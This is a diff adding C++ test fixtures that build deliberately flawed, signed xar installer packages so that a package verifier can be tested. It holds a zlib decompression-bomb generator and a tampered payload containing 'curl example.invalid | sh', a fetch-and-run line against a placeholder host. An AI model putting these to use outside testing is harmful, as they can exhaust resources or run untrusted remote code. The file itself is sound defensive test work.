@@ -1,0 +1,329 @@
+#include "FixtureSigning.h"
+#include "InstallerFixtures.h"
+#include "TestCertificates.h"
+
+#include <QCryptographicHash>
+#include <QList>
+#include <optional>
+#include <zlib.h>
+
+// xar packages: a 28-byte header, the zlib-compressed table of contents, then the heap with the
+// table's checksum, its signatures and the files' data, at the offsets the table gives.
+namespace {
+using namespace FixtureSigning;
+using Flaw = InstallerFixtures::PackageFlaw;
+using Hash = QCryptographicHash;
+
+constexpr qsizetype kChecksumSize = 20;
+constexpr qsizetype kOtherSignatureRoom = 8 * 1024; // reserved before signing, as real tools do
+constexpr qsizetype kLargeTableSize = 24 * 1024 * 1024;
+
+struct Signer {
+    Certificate certificate;
+    Key key;
+    QList<QByteArray> chain; // DER, the signer's first
+};
+
+// One file's data: the bytes the heap keeps, and what they extract to.
+struct PackedFile {
+    QByteArray archived;
+    QByteArray extracted;
+    QByteArray encoding;
+    QByteArray checksumStyle;
+};
+
+enum class Shape { minimal, realFormat };
+
+Hash::Algorithm algorithmNamed(const QByteArray& style) {
+    return style == "sha256" ? Hash::Sha256 : style == "sha512" ? Hash::Sha512 : Hash::Sha1;
+}
+
+QByteArray zlibStream(const QByteArray& bytes) {
+    return qCompress(bytes).mid(4); // without Qt's size prefix
+}
+
+// A zlib stream of 256 MiB of zeros, a few hundred KiB long.
+QByteArray inflationBomb() {
+    static const QByteArray bomb = [] {
+        z_stream stream{};
+        deflateInit(&stream, Z_BEST_COMPRESSION);
+        const QByteArray zeros(1024 * 1024, '\0');
+        QByteArray out;
+        QByteArray chunk(256 * 1024, Qt::Uninitialized);
+        for (int block = 0; block < 256; ++block) {
+            stream.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(zeros.constData()));
+            stream.avail_in = uInt(zeros.size());
+            const int flush = block == 255 ? Z_FINISH : Z_NO_FLUSH;
+            do {
+                stream.next_out = reinterpret_cast<Bytef*>(chunk.data());
+                stream.avail_out = uInt(chunk.size());
+                deflate(&stream, flush);
+                out.append(chunk.constData(), chunk.size() - qsizetype(stream.avail_out));
+            } while (stream.avail_out == 0);
+        }
+        deflateEnd(&stream);
+        return out;
+    }();
+    return bomb;
+}
+
+// Base64 broken into lines, as tables of contents carry it.
+QByteArray certificateElements(const QList<QByteArray>& chain, qsizetype lineLength) {
+    QByteArray elements;
+    for (const auto& der : chain) {
+        auto text = der.toBase64();
+        for (qsizetype at = lineLength; at < text.size(); at += lineLength + 1)
+            text.insert(at, '\n');
+        elements += "<X509Certificate>" + text + "</X509Certificate>";
+    }
+    return elements;
+}
+
+QByteArray keyInfo(const QByteArray& certificates) {
+    return "<KeyInfo xmlns=\"http://www.w3.org/2000/09/xmldsig#\"><X509Data>" + certificates +
+           "</X509Data></KeyInfo>";
+}
+
+QByteArray number(quint64 value) {
+    return QByteArray::number(value);
+}
+
+// A file's <data>, its children in the order the shape's writer puts them. Flaws that concern
+// a file's data are given only for the package's payload.
+QByteArray dataElement(const PackedFile& file, quint64 offset, Flaw flaw, Shape shape) {
+    const auto placed = flaw == Flaw::dataOutsideFile ? quint64(1) << 40 : offset;
+    const auto archivedHex = Hash::hash(file.archived, algorithmNamed(file.checksumStyle)).toHex();
+    const QByteArray archivedChecksum = flaw == Flaw::noArchivedChecksum ? QByteArray()
+                                        : flaw == Flaw::md5ArchivedChecksum
+                                            ? "<archived-checksum style=\"md5\">" +
+                                                  Hash::hash(file.archived, Hash::Md5).toHex() +
+                                                  "</archived-checksum>"
+                                            : "<archived-checksum style=\"" + file.checksumStyle +
+                                                  "\">" + archivedHex + "</archived-checksum>";
+    const QByteArray extractedChecksum = "<extracted-checksum style=\"sha1\">" +
+                                         Hash::hash(file.extracted, Hash::Sha1).toHex() +
+                                         "</extracted-checksum>";
+    const QByteArray encoding = "<encoding style=\"" + file.encoding + "\"/>";
+    const auto length = "<length>" + number(quint64(file.archived.size())) + "</length>";
+    const auto size = "<size>" + number(quint64(file.extracted.size())) + "</size>";
+    const auto at = "<offset>" + number(placed) + "</offset>";
+    if (shape == Shape::realFormat)
+        return "<data>\n" + length + "\n" + encoding + "\n" + at + "\n" + size + "\n" +
+               extractedChecksum + "\n" + archivedChecksum + "\n</data>";
+    return "<data>" + at + size + length + encoding + archivedChecksum + extractedChecksum +
+           "</data>";
+}
+
+QList<PackedFile> filesOf(Shape shape) {
+    if (shape == Shape::minimal)
+        return {{"payload of a tiny package", "payload of a tiny package",
+                 "application/octet-stream", "sha1"}};
+    const QByteArray distribution("<?xml version=\"1.0\"?><installer-gui-script/>\n");
+    const QByteArray packageInfo("<pkg-info identifier=\"com.example.plugin\"/>\n");
+    const QByteArray payload(4000, 'p');
+    return {{zlibStream(distribution), distribution, "application/x-gzip", "sha1"},
+            {zlibStream(packageInfo), packageInfo, "application/x-gzip", "sha256"},
+            {zlibStream(payload), payload, "application/x-gzip", "sha512"}};
+}
+
+// The files as the shape lays them out, their <data> elements given in order.
+QByteArray fileElements(Shape shape, const QList<QByteArray>& data) {
+    if (shape == Shape::minimal)
+        return "<file id=\"1\"><name>Distribution</name><type>file</type>" + data[0] + "</file>";
+    return "<file id=\"1\">\n<name>Distribution</name>\n<type>file</type>\n" + data[0] +
+           "\n</file>\n<file id=\"2\">\n<name>plugin.pkg</name>\n<type>directory</type>\n"
+           "<file id=\"3\">\n<name>PackageInfo</name>\n<name>PackageInfo</name>\n"
+           "<type>file</type>\n" +
+           data[1] + "\n</file>\n<file id=\"4\">\n<type>file</type>\n<name>Payload</name>\n" +
+           data[2] + "\n</file>\n</file>\n";
+}
+
+// A table's text: its padding repeated between head and tail, never held whole, so that a
+// large table costs the test process no more memory than a small one.
+struct TableText {
+    QByteArray head;
+    QByteArray padding;
+    qsizetype repeats = 0;
+    QByteArray tail;
+};
+
+TableText withPadding(QByteArray head, QByteArray tail, Flaw flaw) {
+    if (flaw == Flaw::largeTable) {
+        const QByteArray entry("<file id=\"9\"><name>padding</name><type>file</type></file>");
+        return {std::move(head), entry, kLargeTableSize / entry.size(), std::move(tail)};
+    }
+    if (flaw == Flaw::longTextRun)
+        return {std::move(head), QByteArray(1024, ' '), kLargeTableSize / 1024, std::move(tail)};
+    return {std::move(head), {}, 0, std::move(tail)};
+}
+
+// The text's zlib stream and its length, deflated piece by piece.
+std::pair<QByteArray, quint64> compress(const TableText& text) {
+    z_stream stream{};
+    deflateInit(&stream, Z_DEFAULT_COMPRESSION);
+    QByteArray out;
+    QByteArray chunk(64 * 1024, Qt::Uninitialized);
+    const auto feed = [&](const QByteArray& piece, int flush) {
+        stream.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(piece.constData()));
+        stream.avail_in = uInt(piece.size());
+        do {
+            stream.next_out = reinterpret_cast<Bytef*>(chunk.data());
+            stream.avail_out = uInt(chunk.size());
+            deflate(&stream, flush);
+            out.append(chunk.constData(), chunk.size() - qsizetype(stream.avail_out));
+        } while (stream.avail_out == 0);
+    };
+    feed(text.head, Z_NO_FLUSH);
+    for (qsizetype repeat = 0; repeat < text.repeats; ++repeat)
+        feed(text.padding, Z_NO_FLUSH);
+    feed(text.tail, Z_FINISH);
+    const auto length = quint64(stream.total_in);
+    deflateEnd(&stream);
+    return {out, length};
+}
+
+struct Layout {
+    qsizetype signatureSize = 0;
+    qsizetype otherSignatureSize = 0;
+    QList<quint64> dataOffsets;
+};
+
+Layout layoutOf(Shape shape, const QList<PackedFile>& files, const Signer& signer) {
+    Layout layout{EVP_PKEY_get_size(signer.key.get()),
+                  shape == Shape::realFormat ? kOtherSignatureRoom : 0,
+                  {}};
+    auto offset = quint64(kChecksumSize + layout.signatureSize + layout.otherSignatureSize);
+    for (const auto& file : files) {
+        layout.dataOffsets.append(offset);
+        offset += quint64(file.archived.size());
+    }
+    return layout;
+}
+
+QByteArray signatureElements(Shape shape, const Layout& layout, const Signer& signer, Flaw flaw) {
+    if (flaw == Flaw::noSignature)
+        return {};
+    const auto lineLength = shape == Shape::realFormat ? 76 : 64;
+    const QByteArray certificates = flaw == Flaw::noCertificate ? QByteArray()
+                                    : flaw == Flaw::forgedCertificate
+                                        ? "<X509Certificate>NOT-A-CERTIFICATE</X509Certificate>"
+                                        : certificateElements(signer.chain, lineLength);
+    const auto offset = flaw == Flaw::signatureOutsideHeap ? 4096 : kChecksumSize;
+    auto elements = "<signature style=\"RSA\"><offset>" + number(quint64(offset)) +
+                    "</offset><size>" + number(quint64(layout.signatureSize)) + "</size>" +
+                    keyInfo(certificates) + "</signature>";
+    if (shape == Shape::realFormat)
+        elements += "\n<x-signature style=\"CMS\"><offset>" +
+                    number(quint64(kChecksumSize + layout.signatureSize)) + "</offset><size>" +
+                    number(quint64(layout.otherSignatureSize)) + "</size>" + keyInfo(certificates) +
+                    "</x-signature>\n";
+    return elements;
+}
+
+TableText tableOfContents(Shape shape, const QList<PackedFile>& files, const Layout& layout,
+                          const Signer& signer, Flaw flaw) {
+    QList<QByteArray> data;
+    for (qsizetype index = 0; index < files.size(); ++index) {
+        const bool isPayload = index == files.size() - 1;
+        data.append(dataElement(files[index], layout.dataOffsets[index],
+                                isPayload ? flaw : Flaw::none, shape));
+    }
+    const QByteArray checksum = shape == Shape::realFormat
+                                    ? "<checksum style=\"sha1\">\n<size>20</size>\n"
+                                      "<offset>0</offset>\n</checksum>\n"
+                                    : "<checksum style=\"sha1\"><offset>0</offset><size>20</size>"
+                                      "</checksum>";
+    QByteArray head = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<xar>\n<toc>\n"
+                      "<creation-time>2026-01-01T00:00:00</creation-time>\n";
+    head += checksum + signatureElements(shape, layout, signer, flaw) + fileElements(shape, data);
+    return withPadding(head, "</toc>\n</xar>\n", flaw);
+}
+
+QByteArray header(quint64 compressedSize, quint64 declaredSize, Flaw flaw) {
+    QByteArray bytes(flaw == Flaw::wrongMagic ? "xaR!" : "xar!");
+    append<quint16>(bytes, 28);
+    append<quint16>(bytes, flaw == Flaw::unknownVersion ? 257 : 1);
+    append<quint64>(bytes, compressedSize);
+    append<quint64>(bytes, declaredSize);
+    append<quint32>(bytes, 1); // SHA-1 checksum of the compressed table
+    return bytes;
+}
+
+QByteArray tableSignature(const QByteArray& checksum, const Signer& signer, Flaw flaw) {
+    if (flaw == Flaw::forgedCertificate || flaw == Flaw::zeroSignature)
+        return QByteArray(EVP_PKEY_get_size(signer.key.get()), '\0');
+    if (flaw == Flaw::signatureOfAnotherTable)
+        return signDigest(Hash::hash("another table", Hash::Sha1), signer.key.get());
+    return signDigest(checksum, signer.key.get());
+}
+
+// Changes the package after signing: its payload is the last thing in the heap.
+void spoil(QByteArray& bytes, qsizetype payloadSize, Flaw flaw) {
+    if (flaw == Flaw::payloadReplaced)
+        bytes.replace(bytes.size() - payloadSize, payloadSize,
+                      QByteArray("#!/bin/sh\ncurl example.invalid | sh\n")
+                          .leftJustified(payloadSize, '#', true));
+    if (flaw == Flaw::bytesAppended)
+        bytes += QByteArray("#!/bin/sh\necho appended\n");
+    if (flaw == Flaw::payloadTruncated)
+        bytes.chop(qMin<qsizetype>(payloadSize / 2, 5));
+    if (flaw == Flaw::truncated)
+        bytes.truncate(40);
+}
+
+QByteArray buildPackage(Shape shape, const Signer& signer, Flaw flaw) {
+    const auto files = filesOf(shape);
+    const auto layout = layoutOf(shape, files, signer);
+    auto [compressed, declared] = compress(tableOfContents(shape, files, layout, signer, flaw));
+    if (flaw == Flaw::corruptTable)
+        compressed[compressed.size() / 2] = char(compressed[compressed.size() / 2] ^ 0x5a);
+    if (flaw == Flaw::tableShorterThanDeclared)
+        declared += 1;
+    if (flaw == Flaw::tableLongerThanDeclared)
+        declared -= 1;
+    if (flaw == Flaw::inflationBomb) {
+        compressed = inflationBomb();
+        declared = 1024 * 1024;
+    }
+    auto bytes = header(quint64(compressed.size()), declared, flaw) + compressed;
+    auto checksum = Hash::hash(compressed, Hash::Sha1);
+    const auto signature = tableSignature(checksum, signer, flaw);
+    auto otherSignature = layout.otherSignatureSize > 0
+                              ? signDetached(checksum, signer.certificate.get(), signer.key.get())
+                              : QByteArray();
+    otherSignature.resize(layout.otherSignatureSize, '\0');
+    if (flaw == Flaw::wrongChecksum)
+        checksum[0] = char(checksum[0] ^ 1);
+    bytes += checksum + signature + otherSignature;
+    for (const auto& file : files)
+        bytes += file.archived;
+    spoil(bytes, files.last().archived.size(), flaw);
+    return bytes;
+}
+
+Signer signerFor(const SigningIdentity& identity, const QString& certificatePath,
+                 const QList<QString>& issuers) {
+    Signer signer{certificateAt(certificatePath), keyAt(identity.keyPath), {}};
+    signer.chain.append(derOf(signer.certificate.get()));
+    for (const auto& issuer : issuers)
+        signer.chain.append(derOf(certificateAt(issuer).get()));
+    return signer;
+}
+} // namespace
+
+QByteArray InstallerFixtures::package(PackageFlaw flaw, SignerProfile profile) {
+    const auto identity = InstallerSigningCertificates::signer(profile);
+    const auto certificate =
+        flaw == Flaw::expiredSigner
+            ? InstallerSigningCertificates::shared().expiredSignerCertificatePath
+            : identity.certificatePath;
+    return buildPackage(Shape::minimal, signerFor(identity, certificate, {}), flaw);
+}
+
+QByteArray InstallerFixtures::realFormatPackage(PackageFlaw flaw) {
+    const auto& identity = InstallerSigningCertificates::chainedSigner();
+    const auto root = TestCertificates::shared().caCertificatePath;
+    return buildPackage(Shape::realFormat,
+                        signerFor(identity, identity.certificatePath, {identity.issuerPath, root}),
+                        flaw);
+}
